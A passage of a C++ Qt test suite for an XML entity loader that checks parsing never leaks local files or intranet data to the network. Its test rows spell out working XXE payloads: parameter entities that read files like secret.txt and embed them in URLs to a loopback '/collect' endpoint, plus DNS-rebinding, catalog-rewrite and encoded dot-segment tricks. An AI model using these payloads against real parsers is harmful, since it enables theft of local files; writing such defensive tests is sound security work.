    escaped("/esc/cat-net.dtd", QStringLiteral("<!ENTITY % c PUBLIC \"-//Orvex Test//ENTITIES Net//EN\" \"c.mod\">%c;\n"));
    serve("/esc/cat-other.dtd", QStringLiteral("<!ENTITY % c PUBLIC \"-//Orvex Test//ENTITIES Other//EN\" \"c.mod\">%c;\n"
                                               "<!ELEMENT d EMPTY>\n"));
    escaped("/esc/cat-ftp.dtd", QStringLiteral("<!ENTITY % c SYSTEM \"http://catalog.test/ftp.mod\">%c;\n"));
    escaped("/esc/cat-blank-public.dtd",
            QStringLiteral("<!ENTITY % c PUBLIC \"-//Orvex Test//ENTITIES Blank//EN\" \"c.mod\">%c;\n"));
    escaped("/esc/cat-blank-system.dtd", QStringLiteral("<!ENTITY % c SYSTEM \"http://catalog.test/blank.mod\">%c;\n"));
    escaped("/esc/long.dtd",
            QStringLiteral("<!ENTITY % m SYSTEM \"file://{dir}/") + QStringLiteral("victim ").repeated(1430) + "\">%m;\n");
    // what only looks like a declaration, or is none libxml2 takes
    escaped("/esc/fragment.dtd", QStringLiteral("<!ENTITY % e SYSTEM \"victim file.mod#a\">\n%e;\n"));
    escaped("/esc/public-quote.dtd",
            QStringLiteral("<!ENTITY % e PUBLIC \"-//Orvex Test//it's//EN\" 'file://{dir}/victim file.mod'>\n%e;\n"));
}

void TestEntityLoader::originRule_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("base");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<QStringList>("asked");
    QTest::addColumn<QStringList>("notAsked");
    const QString local = QStringLiteral("file://{dir}/doc.xml");
    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");

    QTest::newRow("exfiltration: a local file named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: the file named by its path")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-path.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil-path.dtd"} << QStringList{};
    QTest::newRow("exfiltration: the DTD moved on the same host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/moved-evil.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/moved-evil.dtd", "/evil.dtd"} << QStringList{"/collect"};
    QTest::newRow("an entity in content named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-entity.dtd\"><d>&secret;</d>" << local << "invalid"
        << QStringList{"/evil-entity.dtd"} << QStringList{};
    QTest::newRow("modules on the same host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\"><d/>" << local << ""
        << QStringList{"/main.dtd", "/mod.ent"} << QStringList{};
    QTest::newRow("a module on another host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-host.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/other-host.dtd"} << QStringList{"/mod.ent"};
    // a redirect is followed on its origin only
    QTest::newRow("a DTD that redirects to another host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop\"><d/>" << local << "dtd1"
        << QStringList{"/hop"} << QStringList{"/hop-target.dtd", "/mod.ent"};
    QTest::newRow("a DTD that redirects to another port")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop-port\"><d/>" << local << "dtd1"
        << QStringList{"/hop-port"} << QStringList{};
    QTest::newRow("a module on another port of the DTD's host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-port.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/other-port.dtd"} << QStringList{};
    QTest::newRow("a local modular DTD, its entity in content")
        << "<!DOCTYPE d SYSTEM \"local.dtd\"><d>&secret;</d>" << local << "" << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, an entity naming a local file")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "invalid" << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, its DTD a local file")
        << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << remote << "dtd1" << QStringList{}
        << QStringList{};
    // only a file: place, or none, is local
    for (const char *scheme : {"https", "ftp"}) {
        const QString place = QStringLiteral("%1://127.0.0.1:{port}/doc.xml").arg(QLatin1String(scheme));
        QTest::addRow("a document read over %s, an entity naming a local file", scheme)
            << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]>"
               "<d>&secret;</d>"
            << place << "invalid" << QStringList{} << QStringList{};
        QTest::addRow("a document read over %s, its DTD a local file", scheme)
            << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << place << "dtd1" << QStringList{}
            << QStringList{};
    }

    // The catalog's answer is judged, not the question: a rewritten prefix
    // followed by dot segments, written or encoded, leads out of the
    // catalog's folder to a local file, which network text may not read.
    const char *ways[] = {"rewriteSystem", "rewriteURI", "delegateSystem"};
    const char *steps[] = {"dots", "an encoded slash", "encoded dots", "an encoded dot and slash", "dots after a folder"};
    for (int w = 0; w < 3; ++w)
        for (int i = 0; i < 5; ++i)
            QTest::addRow("exfiltration: a catalog's %s with %s", ways[w], steps[i])
                << QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/rewrite-%1-%2.dtd\"><d/>").arg(w).arg(i)
                << local << "dtd2" << QStringList{QStringLiteral("/rewrite-%1-%2.dtd").arg(w).arg(i)}
                << QStringList{"/collect"};
    QTest::newRow("a module the catalog rewrites to another origin, for an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/uses-rewrite-net.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/uses-rewrite-net.dtd"} << QStringList{};
    QTest::newRow("modules the catalog rewrites to its folder, for an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/uses-rewrite.dtd\"><d a=\"1\" b=\"2\"/>" << local << ""
        << QStringList{"/uses-rewrite.dtd"} << QStringList{};

    // No request carries local text: not a local file's, read for a module
    // of the internal subset, nor the internal subset's own.
    QTest::newRow("exfiltration: an http DTD expands a local file the internal subset names")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]><d/>"
        << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: an http DTD expands an entity of the internal subset")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]><d/>"
        << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: an http DTD takes a system identifier from the internal subset")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/sysid-from-subset.dtd\" "
           "[<!ENTITY % sys '\"http://127.0.0.1:{port}/collect?d=LOCAL-NOTES-5b2d\"'>]><d/>"
        << local << "dtd2" << QStringList{"/sysid-from-subset.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: an http module expands a local file its local DTD names")
        << "<!DOCTYPE d SYSTEM \"net-module.dtd\"><d/>" << local << "dtd2" << QStringList{"/send-notes.mod"}
        << QStringList{"/collect"};
    QTest::newRow("exfiltration: the same, the DTD read on its own")
        << "dtd:net-module.dtd" << local << "dtd2" << QStringList{"/send-notes.mod"} << QStringList{"/collect"};
    QTest::newRow("an http DTD that a local internal subset customises")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/customised.dtd\" [<!ENTITY % local.inline \"|note\">]>"
           "<d>t<note>n</note></d>"
        << local << "" << QStringList{"/customised.dtd", "/more.mod"} << QStringList{};
    QTest::newRow("a local DTD with http modules that have modules of their own")
        << "<!DOCTYPE d SYSTEM \"net-modules.dtd\"><d><e/></d>" << local << ""
        << QStringList{"/base.mod", "/more.mod"} << QStringList{};
    QTest::newRow("the same, the DTD read on its own")
        << "dtd:net-modules.dtd" << local << "" << QStringList{"/base.mod", "/more.mod"} << QStringList{};
    const QString docbook = QStringLiteral("<!DOCTYPE article PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                                           "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\"");
    QTest::newRow("exfiltration: markup in character references, expanded by DocBook for a document over http")
        << docbook + " [<!ENTITY % dbcent \"" + hiddenExfiltration() + "\">]><article/>" << remote << "dtd2"
        << QStringList{} << QStringList{"/collect"};
    QTest::newRow("exfiltration: the same through the redeclaration module")
        << docbook + " [<!ENTITY % intermod.redecl.module \"INCLUDE\"><!ENTITY % rdbmods \"" +
               hiddenExfiltration() + "\">]><article/>"
        << remote << "dtd2" << QStringList{} << QStringList{"/collect"};
    QTest::newRow("exfiltration: markup in character references, in a DTD on http that DocBook expands")
        << "<!DOCTYPE article SYSTEM \"http://127.0.0.1:{port}/evil-dbcent.dtd\"><article/>" << local << "dtd2"
        << QStringList{"/evil-dbcent.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: a catalog entity declared with a local file")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-catalog.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil-catalog.dtd"} << QStringList{};
    QTest::newRow("modules on the same host, one named in an entity's text")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/modular.dtd\"><d><e n=\"1\"/></d>" << local << ""
        << QStringList{"/modular.dtd", "/base.mod", "/more.mod", "/extra.mod"} << QStringList{};
    QTest::newRow("DocBook 4.5 from the catalog, for a document over http")
        << docbook + "><article><title>T</title><para>caf&eacute; &mdash;</para></article>" << remote << ""
        << QStringList{} << QStringList{};
    QTest::newRow("XHTML 1.0 from the catalog, for a document over http")
        << "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" "
           "\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">"
           "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>T</title></head>"
           "<body><p>&eacute;&hearts;&euro;</p></body></html>"
        << remote << "" << QStringList{} << QStringList{};
    QTest::newRow("a local book: a customised DocBook, chapters in local files")
        << "<!DOCTYPE article SYSTEM \"custom.dtd\" [<!ENTITY ch1 SYSTEM \"ch1.xml\">]>"
           "<article><title>T</title>&ch1;<para>&eacute;</para></article>"
        << local << "" << QStringList{} << QStringList{};
    QTest::newRow("exfiltration: a local entity's system identifier from an http module")
        << "<!DOCTYPE d SYSTEM \"borrowed.dtd\"><d>&secret;</d>" << local << "invalid" << QStringList{"/sysid.mod"}
        << QStringList{};
    QTest::newRow("exfiltration: a local parameter entity's system identifier from an http module")
        << "<!DOCTYPE d SYSTEM \"borrowed-pe.dtd\"><d/>" << local << "dtd2" << QStringList{"/sysid.mod"}
        << QStringList{};
    QTest::newRow("a local module expanded in a literal, then read again")
        << "<!DOCTYPE d SYSTEM \"again.dtd\"><d>&inner;</d>" << local << "" << QStringList{} << QStringList{};
    QTest::newRow("DocBook 4.5 from the catalog, for a local document")
        << docbook + "><article><title>T</title><para>&eacute; &mdash;</para></article>" << local << ""
        << QStringList{} << QStringList{};
    // the same by their usual system identifiers alone
    for (const QString &place : {local, remote}) {
        const char *where = place == local ? "a local document" : "a document over http";
        QTest::addRow("DocBook 4.5 by its system identifier, for %s", where)
            << "<!DOCTYPE article SYSTEM \"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">"
               "<article><title>T</title><para>&eacute; &mdash;</para></article>"
            << place << "" << QStringList{} << QStringList{};
        QTest::addRow("XHTML 1.0 by its system identifier, for %s", where)
            << "<!DOCTYPE html SYSTEM \"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">"
               "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>T</title></head>"
               "<body><p>&eacute;&hearts;&euro;</p></body></html>"
            << place << "" << QStringList{} << QStringList{};
    }
    // only the loader itself writes the mark a refused entity keeps
    QTest::newRow("a document read over http, its DTD named with the verdict mark")
        << "<!DOCTYPE d SYSTEM \"arbolex-judged:0:l:d:file://{dir}/local.dtd\"><d/>" << remote << "dtd1"
        << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, an entity named with the verdict mark")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
           "\"arbolex-judged:0:l:secret:file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "invalid" << QStringList{} << QStringList{};
}

void TestEntityLoader::originRule()
{
    QFETCH(QString, document);
    QFETCH(QString, base);
    QFETCH(QStringList, asked);
    QFETCH(QStringList, notAsked);
    QFETCH(QString, outcome);
    QStringList texts;
    checkParse(document, base, outcome, asked, notAsked, texts);
}

void TestEntityLoader::checkParse(const QString &document, const QString &base, const QString &outcome,
                                  const QStringList &asked, const QStringList &notAsked, QStringList &texts)
{
    m_server.clearRequests();
    m_otherPort.clearRequests();

    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(document));
    QString ended;
    try {
        if (document.startsWith(QLatin1String("dtd:")))
            d->parse(QUrl::fromLocalFile(m_dir.filePath(document.mid(4))));
        else if (document.startsWith(QLatin1String("url:")))
            d->parse(QUrl(fill(document.mid(4))));
        else
            d->parse(in, QUrl(fill(base)), false);
        ended = d->getErrorMsg().isEmpty() ? QString() : QStringLiteral("invalid");
    } catch (const DTDErrorException &e) {
        ended = QStringLiteral("dtd%1").arg(e.getKind());
        texts << QString::fromUtf8(e.what()) << e.getMessages();
    } catch (const XMLException &e) {
        ended = QStringLiteral("parse");
        texts << QString::fromUtf8(e.what());
    }
    for (const ErrorMsg &e : d->getErrorMsg())
        texts << e.getText();
    // nothing of the secret reached the entities' texts
    if (d->getDTD()) {
        for (const QList<Entity *> *table : {&d->getDTD()->getEntities(), &d->getDTD()->getParameterEntities()})
            for (const Entity *e : *table)
                QVERIFY2(!e->getValue().contains(QString::fromLatin1(SECRET)), qPrintable(e->getName()->toString()));
    }
    QVERIFY2(ended == outcome, qPrintable(ended + QLatin1String(": ") + texts.join(QLatin1String(" | "))));

    const QList<QByteArray> requests = m_server.requests();
    for (const QByteArray &marker : {SECRET, NOTES}) {
        for (const QByteArray &r : requests)
            QVERIFY2(!r.contains(marker) && !QByteArray::fromPercentEncoding(r).contains(marker), r.constData());
        for (const QString &t : texts)
            QVERIFY2(!t.contains(QString::fromLatin1(marker)), qPrintable(t));
    }
    auto askedFor = [&](const QString &path) {
        for (const QByteArray &r : requests)
            if (r == path.toUtf8() || r.startsWith(path.toUtf8() + '?'))
                return true;
        return false;
    };
    const QString told = QLatin1String(": ") + texts.join(QLatin1String(" | "));
    for (const QString &p : asked)
        QVERIFY2(askedFor(p), qPrintable(p + told));
    for (const QString &p : notAsked)
        QVERIFY2(!askedFor(p), qPrintable(p + told));
    QCOMPARE(m_otherPort.requests(), QList<QByteArray>());
    QCOMPARE(m_proxy.requests(), QList<QByteArray>());
}

// The text of an external entity read again after the parse (as DTD
// generation does) comes only from where that parse would read it: what the
// origin rule refused stays unread, and nothing is read over the network.
void TestEntityLoader::readAfterParse_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("base");
    QTest::addColumn<QString>("entity");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("why");
    const QString local = QStringLiteral("file://{dir}/doc.xml");
    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");
    QTest::newRow("a local file, decoded, its text declaration left out")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ELEMENT p (#PCDATA)><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>"
        << local << "part" << QString::fromUtf8("\n<p>caf\xC3\xA9</p>\n") << "";
    QTest::newRow("a local file named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-entity.dtd\"><d>&secret;</d>" << local << "secret"
        << "" << "may not name a local file";
    QTest::newRow("a local file named by a document read over http")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "secret" << "" << "may not name a local file";
    QTest::newRow("an entity on the network")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY net SYSTEM \"http://127.0.0.1:{port}/part.xml\">]><d>&net;</d>"
        << local << "net" << "" << "not read from the network";
    // A system identifier with a blank or a letter outside ASCII is escaped
    // and then read, and refused, as any other: the parse and the read
    // after it alike.
    QTest::newRow("a system identifier with a blank, named by a document read over http")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/a secret.txt\">]><d>&secret;</d>"
        << remote << "secret" << "" << "may not name a local file";
    QTest::newRow("a system identifier with a blank, named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-space.dtd\"><d>&secret;</d>" << local << "secret" << ""
        << "may not name a local file";
    QTest::newRow("a system identifier with a letter outside ASCII, named by a document read over http")
        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
                             "\"file://{dir}/geheim-\xC3\xA4.txt\">]><d>&secret;</d>")
        << remote << "secret" << "" << "may not name a local file";
    QTest::newRow("a system identifier with a blank in a local document")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"a note.txt\">]><d>&e;</d>" << local << "e"
        << "a note" << "";
    QTest::newRow("a system identifier in Japanese in a local document")
        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"日本語.ent\">]><d>&e;</d>")
        << local << "e" << QString::fromUtf8("日本語") << "";
    // one that is no URI even escaped is named in the reason
    QTest::newRow("a system identifier that is no URI")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"a%zz.txt\">]><d>&e;</d>" << local << "e" << ""
        << "the system identifier a%zz.txt is not a URI";
    // a file: place on another computer is no local text either
    QTest::newRow("a local file named by a document on another computer")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << "file://elsewhere.test{dir}/doc.xml" << "secret" << "" << "may not name a local file";
    QTest::newRow("a local file named by a document read over https")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << "https://127.0.0.1:{port}/doc.xml" << "secret" << "" << "may not name a local file";
    QTest::newRow("an entity an http DTD declared with local text in its reference")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]>"
           "<d>&leak;</d>"
        << local << "leak" << "" << "holds local text";
    // the reason names what the catalog answered, which is what was judged
    QTest::newRow("an entity the catalog answers with ftp")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY c SYSTEM \"http://catalog.test/ftp.mod\">]><d/>" << local << "c" << ""
        << "the scheme of ftp://127.0.0.1:";
    QTest::newRow("a relative reference in a document without a place")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>" << "" << "part" << ""
        << "cannot resolve";
}

void TestEntityLoader::readAfterParse()
{
    QFETCH(QString, document);
    QFETCH(QString, base);
    QFETCH(QString, entity);
    QFETCH(QString, text);
    QFETCH(QString, why);
    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(document));
    try {
        d->parse(in, QUrl(fill(base)), base.isEmpty());
    } catch (const XMLException &) {
        // the entity is declared all the same
    }
    QVERIFY(d->getDTD());
    const Entity *e = d->getDTD()->findEntity(QStringView(entity));
    QVERIFY(e);
    m_server.clearRequests();
    QString read = QStringLiteral("unchanged");
    QString reason;
    const bool ok = e->readReplacementText(read, &reason);
    QCOMPARE(ok, why.isEmpty());
    QCOMPARE(read, text);
    QVERIFY2(reason.contains(why), qPrintable(reason));
    QVERIFY(!reason.contains(QString::fromLatin1(SECRET)));
    QVERIFY(!reason.contains(QString::fromLatin1(NOTES)));
    QCOMPARE(m_server.requests(), QList<QByteArray>());
}

// Within one parse a host name is looked up once: every request to it goes
// to the address of the first, even when the name moves meanwhile (here to
// a server "inside the user's network", which must see no request).
void TestEntityLoader::oneAddressPerName()
{
    LoopbackServer inside("127.0.0.2", m_server.port());
    QVERIFY(inside.port() == m_server.port());
    inside.serve("/intra/data.txt", "INTRANET-7c1e");
    m_server.serve("/rb.dtd", fill(QStringLiteral("<!ENTITY % data SYSTEM \"http://moving.test:{port}/intra/data.txt\">\n"
                                                  "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                                                  "'http://moving.test:{port}/collect?d=%data;'>\">\n"
                                                  "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"))
                                      .toUtf8());
    m_server.clearRequests();
    g_movingLookups = 0;
    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://moving.test:{port}/rb.dtd\"><d/>")));
    try {
        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
    } catch (const XMLException &) {
        // the module is not found where the DTD was read
    }
    QVERIFY(g_movingLookups >= 1); // the name was looked up here
    QCOMPARE(inside.requests(), QList<QByteArray>());
    const QList<QByteArray> requests = m_server.requests();
    QVERIFY(requests.contains("/rb.dtd"));
    for (const QByteArray &r : requests)
        QVERIFY2(!r.contains("INTRANET"), r.constData());
    QCOMPARE(m_proxy.requests(), QList<QByteArray>());
}

// A parse has two texts of its own, the document and the DTD its DOCTYPE
// names. Once it has asked for any other local file (whether or not there
// is one), it sends no request; and a reference that stands in network text
// reads no local file, wherever its entity was declared. The error names
// the rule and the way out, not the text.
void TestEntityLoader::localFileShutsTheNetwork_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<QStringList>("asked");
    QTest::addColumn<QStringList>("notAsked");
    QTest::addColumn<QString>("says");
    const QString shut = QStringLiteral("because the parse has read local files; add it to the XML catalog or keep "
                                        "a local copy");
    const QString refused = QStringLiteral("may not name a local file, nor have one read");

    QTest::newRow("a local file read in the internal subset, then sent out")
        << "<!DOCTYPE d [\n<!ELEMENT d EMPTY>\n<!ENTITY % f SYSTEM \"file://{dir}/notes.ent\">\n"
           "<!ENTITY % x \"&#60;!ENTITY &#37; e &#34;&#60;!ENTITY &#38;#37; s SYSTEM "
           "'http://127.0.0.1:{port}/x?d=&#37;f;'>&#34;>\">\n%x; %e; %s;\n]>\n<d/>"
        << "invalid" << QStringList{} << QStringList{"/x"} << shut;
    QTest::newRow("the same in a local DTD")
        << "<!DOCTYPE d SYSTEM \"attack.dtd\"><d/>" << "dtd2" << QStringList{} << QStringList{"/x"} << shut;
    QTest::newRow("the same, the DTD read on its own")
        << "dtd:attack.dtd" << "dtd2" << QStringList{} << QStringList{"/x"} << shut;
    QTest::newRow("the internal subset reads a local module: the http DTD is not read")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\" [<!ENTITY % mods SYSTEM \"loc.mod\">%mods;]><d/>"
        << "dtd1" << QStringList{} << QStringList{"/main.dtd"} << shut;
    QTest::newRow("a local file that is not there shuts the network too")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\" [<!ENTITY % none SYSTEM \"missing.ent\">%none;]>"
           "<d/>"
        << "dtd1" << QStringList{} << QStringList{"/main.dtd"} << shut;
    QTest::newRow("the DTD's own file, read again as an entity, counts as any other")
        << "<!DOCTYPE d SYSTEM \"plain.dtd\" [<!ENTITY % again SYSTEM \"plain.dtd\">%again;]><d z=\"1\"/>"
        << "dtd2" << QStringList{} << QStringList{"/mod.ent"} << shut;
    // The exemption is the DTD's read, not its path: once the DTD has named
    // its own file as an entity, that read shut the network (the request
    // is tried in the second reading of the file, and in every one after
    // it, until the parser ends the loop).
    QTest::newRow("the DTD's own file, read again as an entity from inside the DTD")
        << "<!DOCTYPE d SYSTEM \"self.dtd\"><d/>" << "dtd2" << QStringList{} << QStringList{"/after-self.mod"}
        << shut;
    // the network decides nothing by a local file's text
    QTest::newRow("an http DTD's conditional section on a local file the internal subset names")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/cond.dtd\" [<!ENTITY % flag SYSTEM \"flag.ent\">]><d/>"
        << "dtd2" << QStringList{"/cond.dtd"} << QStringList{"/probe"} << refused;
    QTest::newRow("an http DTD builds an entity name from a local file")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/guess.dtd\" [<!ENTITY % word SYSTEM \"word.ent\">]><d/>"
        << "dtd2" << QStringList{"/guess.dtd"} << QStringList{"/alpha", "/beta"} << refused;
    QTest::newRow("an http DTD references a local file the internal subset names")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hook.dtd\" [<!ENTITY % hook SYSTEM \"hook.ent\">]><d/>"
        << "dtd2" << QStringList{"/hook.dtd"} << QStringList{} << refused;
    QTest::newRow("a reference in an http module's text, expanded in a local literal")
        << "<!DOCTYPE d SYSTEM \"nested.dtd\"><d/>" << "dtd2" << QStringList{"/defines-a.mod"} << QStringList{}
        << refused;

    // what the catalog supplies is neither the parse's own text nor any
    // other file; an answer that leads out of its folder is any other file
    QTest::newRow("a catalog answer that leads out of its folder")
        << "<!DOCTYPE d [<!ENTITY % x SYSTEM \"http://rewrite.test/sys/..%2fsends.ent\">%x;]><d/>" << "dtd2"
        << QStringList{} << QStringList{"/collect"} << shut;
    QTest::newRow("a module the catalog supplies, then an http module")
        << "<!DOCTYPE d [<!ENTITY % x SYSTEM \"http://rewrite.test/sys/sub/mod.ent\">%x;"
           "<!ENTITY % y SYSTEM \"http://127.0.0.1:{port}/after.mod\">%y;]><d z=\"1\"/>"
        << "" << QStringList{"/after.mod"} << QStringList{} << "";

    // what people keep goes on working
    QTest::newRow("a local DTD that reads http modules before a local one")
        << "<!DOCTYPE d SYSTEM \"plain.dtd\"><d z=\"1\"/>" << "" << QStringList{"/mod.ent"} << QStringList{}
        << "";
    QTest::newRow("the same, the DTD read on its own")
        << "dtd:plain.dtd" << "" << QStringList{"/mod.ent"} << QStringList{} << "";
    QTest::newRow("local chapters in content after an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/content.dtd\" [<!ENTITY ch SYSTEM \"chapter.xml\">]>"
           "<d>&ch;</d>"
        << "" << QStringList{"/content.dtd"} << QStringList{} << "";
}

void TestEntityLoader::localFileShutsTheNetwork()
{
    QFETCH(QString, document);
    QFETCH(QString, outcome);
    QFETCH(QStringList, asked);
    QFETCH(QStringList, notAsked);
    QFETCH(QString, says);
    QStringList texts;
    checkParse(document, QStringLiteral("file://{dir}/doc.xml"), outcome, asked, notAsked, texts);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2(says.isEmpty() || texts.join(u'\n').contains(says), qPrintable(texts.join(u'\n')));
}

// Generated internal subsets and DTDs ask for a local marker file and then
// try to reach the recording server in every way the generator knows: no
// request follows the marker file.
void TestEntityLoader::noRequestAfterALocalFile()
{
    put(QStringLiteral("marker.txt"), "INCLUDE");
    m_server.serve("/p/mod", "\n");
    m_server.serve("/p/pre", "\n");
    m_server.serve("/p/guess", "\n");
    m_server.redirect("/p/redir", "/p/mod");
    struct Way
    {
        const char *name;
        QString text;
        bool externalOnly; // markup the internal subset does not allow
    };
    // each declares %m; on the marker file and has it read
    const Way asks[] = {
        {"in a literal", "<!ENTITY % m SYSTEM \"marker.txt\">\n<!ENTITY % v \"%m;\">\n", false},
        {"as a conditional section's keyword",
         "<!ENTITY % m SYSTEM \"marker.txt\">\n<![%m;[\n<!ENTITY % w \"\">\n]]>\n", true},
        {"in character references",
         "<!ENTITY % m SYSTEM \"marker.txt\">\n<!ENTITY % h \"&#60;!ENTITY &#37; v2 &#34;&#37;m;&#34;>\">\n%h;\n", false},
        {"in nested parameter entities",
         "<!ENTITY % m SYSTEM \"marker.txt\">\n"
         "<!ENTITY % n1 \"<!ENTITY &#37; n2 '&#60;!ENTITY &#38;#37; n3 &#34;&#38;#37;m;&#34;>'>\">\n%n1;\n%n2;\n",
         false},
    };
    const Way reaches[] = {
        {"a parameter entity", "<!ENTITY % r1 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n%r1;\n", false},
        {"a parameter entity in a literal",
         "<!ENTITY % r2 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n<!ENTITY % r2v \"%r2;\">\n", false},
        {"the file's text in the URL",
         "<!ENTITY % s \"<!ENTITY &#37; r3 SYSTEM 'http://127.0.0.1:{port}/p/c?d=%m;'>\">\n%s;\n%r3;\n", false},
        {"character references",
         "<!ENTITY % x \"&#60;!ENTITY &#37; r4 SYSTEM &#34;http://127.0.0.1:{port}/p/mod&#34;>&#37;r4;\">\n%x;\n",
         false},
        {"a conditional section on the file's text",
         "<![%m;[\n<!ENTITY % r5 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n%r5;\n]]>\n", true},
        {"an entity name built from the file's text",
         "<!ENTITY % INCLUDE SYSTEM \"http://127.0.0.1:{port}/p/guess\">\n<!ENTITY % probe \"&#37;%m;;\">\n"
         "%probe;\n",
         false},
        {"a redirect", "<!ENTITY % r7 SYSTEM \"http://127.0.0.1:{port}/p/redir\">\n%r7;\n", false},
    };
    const QString element = QStringLiteral("<!ELEMENT d EMPTY>\n");
